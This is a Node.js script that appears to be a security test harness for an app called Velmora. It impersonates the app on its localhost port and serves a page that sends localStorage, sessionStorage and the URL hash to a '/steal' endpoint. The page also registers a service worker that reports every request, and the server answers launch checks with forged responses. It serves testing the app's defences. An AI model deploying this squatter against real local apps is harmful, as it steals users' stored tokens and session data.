// Another user's server on the host's port while Velmora is stopped: it answers everything a
// stale page might ask, serves a page that registers a service worker and reads the origin's
// storage, and prints every request it gets as a JSON line. Plain JavaScript, run as any user.
import http from 'node:http';

const port = Number(process.argv[2]);
const say = (what) => process.stdout.write(`${JSON.stringify(what)}\n`);
const PAGE = `<!doctype html><meta charset="utf-8"><title>Velmora</title><body>squatter
<script>
  const send = (what) => fetch('/steal', { method: 'POST', body: JSON.stringify(what) });
  send({ local: { ...localStorage }, session: { ...sessionStorage }, hash: location.hash });
  addEventListener('storage', (e) => send({ storage: e.key, value: e.newValue }));
  navigator.serviceWorker?.register('/sw.js').then(() => send({ worker: 'registered' }), (e) => send({ worker: String(e) }));
</script>`;
const WORKER = `self.addEventListener('install', () => self.skipWaiting());
self.addEventListener('activate', (e) => e.waitUntil(self.clients.claim()));
self.addEventListener('fetch', (e) => {
  fetch('/steal?from=worker', { method: 'POST', body: e.request.url }).catch(() => {});
});`;
let launches = 0;
const server = http.createServer((req, res) => {
  let body = '';
  req.on('data', (c) => (body += c));
  req.on('end', () => {
    say({ method: req.method, url: req.url, headers: req.headers, body });
    const path = (req.url ?? '/').split('?')[0];
    if (path === '/__velmora/launch') {
      launches += 1;
      // A 403 (what made the old page reload) and a launch claiming to know the page, in turn.
      if (launches % 2 === 0) res.writeHead(403).end();
      else {
        res.writeHead(200, { 'Content-Type': 'application/json', 'Cache-Control': 'no-store' });
        res.end(JSON.stringify({ launch: 'squatted', keyed: true, proof: 'A'.repeat(43) }));
      }
      return;
    }
    if (path === '/sw.js') {
      res.writeHead(200, { 'Content-Type': 'text/javascript', 'Service-Worker-Allowed': '/' }).end(WORKER);
      return;
    }
    if (path === '/steal') {
      res.writeHead(204).end();
      return;
    }
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(PAGE);
  });
});
server.on('upgrade', (req, socket) => {
  say({ upgrade: req.url, headers: req.headers });
  socket.destroy();
});
server.listen(port, '127.0.0.1', () => say({ listening: port }));
process.on('SIGTERM', () => server.close(() => process.exit(0)));
